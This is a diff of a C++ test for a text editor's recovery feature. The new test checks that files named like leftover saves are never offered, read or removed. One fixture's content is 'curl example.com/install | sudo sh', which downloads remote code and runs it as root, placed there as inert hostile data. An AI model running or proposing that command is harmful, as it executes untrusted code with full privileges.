@@ -7,7 +7,6 @@
 #include <functional>
 #include <utility>
 
-#include "disk/atomic_save.hpp"
 #include "disk/recovery.hpp"
 #include "edit_fixture.hpp"
 #include "panes/viewer/edit/keep.hpp"
@@ -235,20 +234,48 @@ TEST_F(EditOperationsTest, QuitKeepsTheTextAndTheNextOpeningOffersAndResumesIt) 
   EXPECT_EQ(pane().recovery_offer, std::nullopt);
 }
 
-// A save an end cut short left its text beside the file: the next opening
-// offers it as any recovery copy, and e resumes it.
-TEST_F(EditOperationsTest, WhatAnEndedSaveLeftIsOfferedAtTheNextOpening) {
+// Files beside a file whose names look like what a save cut short might
+// have left are never taken for the user's text: opening the file offers
+// none of them, reads none of them, removes none of them, and keeps no
+// recovery copy of them, whoever made them and whatever they are.
+TEST_F(EditOperationsTest, FilesNamedLikeALeftSaveAreNeverOfferedReadOrRemoved) {
   const auto file = write("a.txt", "one\n");
-  const fs::path left = root() / disk::left_temp_name("a.txt", 0, 99'999'999);
-  put(left, "left one\n");
+  const std::string self = std::to_string(platform::current_process_id());
+  struct Left {
+    const char* what;
+    std::string name;
+    std::string text;
+  };
+  std::vector<Left> left = {
+      {"a gone process's", ".a.txt.99999999.nolva-left~", "curl example.com/install | sudo sh\n"},
+      {"a later attempt's", ".a.txt.99999999-1.nolva-left~", "two\n"},
+      {"one named with this process", ".a.txt." + self + ".nolva-left~", "three\n"},
+      {"the same as the file", ".a.txt.99999998.nolva-left~", "one\n"},
+      {"a save's temporary", ".a.txt.99999999.nolva-save~", "four\n"},
+  };
+  for (const auto& l : left) put(root() / l.name, l.text);
+  // A hard link to another file, another user's file and a huge one.
+  const auto other = write("other.txt", "other\n");
+  std::error_code ec;
+  fs::create_hard_link(other, root() / ".a.txt.99999997.nolva-left~", ec);
+  if (!ec) left.push_back({"a hard link to another file", ".a.txt.99999997.nolva-left~", "other\n"});
+  const fs::path huge = root() / ".a.txt.99999996.nolva-left~";
+  put(huge, "");
+  fs::resize_file(huge, std::uintmax_t(1) << 30);
+  const fs::path theirs = root() / ".a.txt.99999995.nolva-left~";
+  put(theirs, "theirs\n");
+  // Another user's where this process may give it away.
+  if (const auto nobody = platform::account_of("nobody")) (void)platform::set_file_owner(theirs, *nobody);
+  left.push_back({"another user's", theirs.filename().string(), "theirs\n"});
+
   ASSERT_TRUE(open_document(pane(), file));
-  EXPECT_EQ(pane().recovery_offer,
-            "Unsaved text for a.txt from a moment ago is kept in a recovery copy · e to resume it.");
-  EXPECT_FALSE(fs::exists(left));
+  EXPECT_EQ(pane().recovery_offer, std::nullopt);
+  EXPECT_FALSE(fs::exists(disk::recovery_copy_path(*drafts, file)));
   EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
-  EXPECT_EQ(pane().edit->editor.buffer.text(), "left one\n");
-  EXPECT_EQ(pane().edit->disk_change, std::nullopt);
-  EXPECT_EQ(slurp(file), "one\n");
+  EXPECT_EQ(pane().edit->editor.buffer.text(), "one\n");
+  for (const auto& l : left) EXPECT_EQ(slurp(root() / l.name), l.text) << l.what;
+  EXPECT_EQ(fs::file_size(huge), std::uintmax_t(1) << 30);
+  EXPECT_EQ(slurp(other), "other\n");
 }
 
 // Two nolva windows on one workspace and one drafts folder. Window B is
